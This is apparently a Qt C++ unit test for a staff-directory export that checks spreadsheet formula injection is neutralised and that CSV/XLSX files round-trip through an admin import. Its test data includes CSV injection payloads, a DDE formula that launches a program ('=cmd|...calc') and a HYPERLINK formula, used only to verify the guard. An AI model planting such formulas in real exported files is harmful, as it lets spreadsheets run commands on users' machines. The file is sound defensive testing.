// The export's files as a spreadsheet and the administration import meet them: a cell a
// spreadsheet would run as a formula is guarded, and whatever the texts, a list written "для
// загрузки в справочник" loads back through the import as the same directory.

#include "Directory.h"
#include "ExportList.h"
#include "MemData.h"
#include "XlsImport.h"

#include <QTemporaryDir>
#include <QtTest>

#include <numeric>

namespace {
// Texts that meet the guard or the .xlsx escapes, each at most 100 characters and in cp1251.
const QStringList kTexts = {
    "=cmd|' /C calc'!A0",
    "=HYPERLINK(\"http://example.org/?q=\"&A1;\"Нажмите\")",
    "+SUM(1;2)",
    "-A1",
    "@SUM(A1)",
    "=\t1",
    "+7 (495) 123-45-67",
    "-",
    "'=1",
    "''=1",
    "'\t=x",
    "'+7 495 123-45-67",
    "'",
    "'обычный текст",
    "Иванов Иван Иванович",
    "_x0041_",
    "_x0041_x0042_",
    "a_x005F_b",
    "_x00E9_ и _xD83D__xDE00_",
    "_x004_ _x+041_ _x 041_ _X0041_",
    "__x0041__",
};
} // namespace

class TestExportList : public QObject
{
    Q_OBJECT
private slots:
    void csvCells_data();
    void csvCells();
    void loadsBackThroughTheImport_data();
    void loadsBackThroughTheImport();
};

void TestExportList::csvCells_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("cell"); // as the .csv holds it
    QTest::addRow("a formula starting a program") << "=cmd|' /C calc'!A0" << "'=cmd|' /C calc'!A0";
    QTest::addRow("a link formula, quoted for its quotes")
        << "=HYPERLINK(\"http://x\")" << "\"'=HYPERLINK(\"\"http://x\"\")\"";
    QTest::addRow("plus") << "+1+cmd" << "'+1+cmd";
    QTest::addRow("minus before a reference") << "-A1" << "'-A1";
    QTest::addRow("at") << "@SUM(A1)" << "'@SUM(A1)";
    QTest::addRow("a tab first") << "\t=1" << "'\t=1";
    QTest::addRow("a carriage return first, quoted for it") << "\r=1" << "\"'\r=1\"";
    QTest::addRow("a sign alone") << "+" << "'+";
    QTest::addRow("a telephone number with plus and brackets") << "+7 (495) 123-45-67" << "+7 (495) 123-45-67";
    QTest::addRow("a number with minus and a dot") << "-12.5" << "-12.5";
    QTest::addRow("an apostrophe before a guarded text: one more") << "'=1" << "''=1";
    QTest::addRow("apostrophes before a guarded text: one more") << "''@x" << "'''@x";
    QTest::addRow("an apostrophe before a number stays alone") << "'+7 495" << "'+7 495";
    QTest::addRow("an apostrophe before text stays alone") << "'текст" << "'текст";
    QTest::addRow("an equals sign inside") << "a=b" << "a=b";
    QTest::addRow("a blank first is no formula") << " =1" << "\" =1\"";
}

void TestExportList::csvCells()
{
    QFETCH(QString, text);
    QFETCH(QString, cell);
    TMemData d;
    d.SetFields(Directory::Fields());
    d.Append();
    d.SetValue(Directory::Name, text);
    d.Post();
    const QString csv = ExportList::CsvText(d, {0}, {{Directory::Name, "ФИО"}});
    QCOMPARE(csv, "ФИО\r\n" + cell + "\r\n");
}

void TestExportList::loadsBackThroughTheImport_data()
{
    QTest::addColumn<int>("format");
    QTest::addColumn<int>("encoding");
    QTest::addRow(".xlsx") << int(ExportList::Format::Xlsx) << 0;
    QTest::addRow(".csv UTF-8") << int(ExportList::Format::Csv) << int(ExportList::Encoding::Utf8Bom);
    QTest::addRow(".csv Windows-1251") << int(ExportList::Format::Csv) << int(ExportList::Encoding::Cp1251);
}

// Every text in every column of the import's layout, read back by the administration import
// as the file it is: each field comes back exactly.
void TestExportList::loadsBackThroughTheImport()
{
    QFETCH(int, format);
    QFETCH(int, encoding);
    TMemData d;
    d.SetFields(Directory::Fields());
    // The short columns (room, numbers, admin mark) take the short texts.
    auto fits = [](const QString& text, int width) { return text.size() <= width ? text : QString(); };
    for (qsizetype i = 0; i < kTexts.size(); ++i) {
        const QString& t = kTexts[i];
        d.Append();
        for (int f : {Directory::Title, Directory::Name, Directory::Dept1, Directory::Dept2,
                      Directory::Dept3, Directory::Address, Directory::Email})
            d.SetValue(f, t);
        for (int f : {Directory::Room, Directory::TelIn, Directory::Admin})
            d.SetValue(f, fits(t, 10));
        for (int f : {Directory::TelM, Directory::TelG})
            d.SetValue(f, fits(t, 20));
        d.Post();
    }
    std::vector<int> rows(size_t(kTexts.size()));
    std::iota(rows.begin(), rows.end(), 0);
    QTemporaryDir dir;
    const QString file = dir.filePath(format == int(ExportList::Format::Xlsx) ? "list.xlsx" : "list.csv");
    if (format == int(ExportList::Format::Xlsx))
        ExportList::WriteXlsx(file, d, rows, ExportList::ImportColumns());
    else
        ExportList::WriteCsv(file, d, rows, ExportList::ImportColumns(), ExportList::Encoding(encoding));

    TMemData back;
    back.SetFields(XlsImport::AdminBookFields());
    XlsImport::LoadFileXLS(file, XlsImport::Variant::Admin, back);
    QCOMPARE(back.StorageCount(), int(kTexts.size()));
    for (int r = 0; r < back.StorageCount(); ++r)
        for (const XlsImport::TBookColumn& c : XlsImport::BookColumns()) {
            const QString field = QString::fromLatin1(c.Field);
            const QString written = d.StoredValue(r, d.FieldIndex(field)).toString();
            const QString read = back.StoredValue(r, back.FieldIndex(field)).toString();
            QVERIFY2(read == written, qPrintable(QString("%1 of «%2»: «%3»").arg(field, written, read)));
        }
}

QTEST_MAIN(TestExportList)
#include "TestExportList.moc"
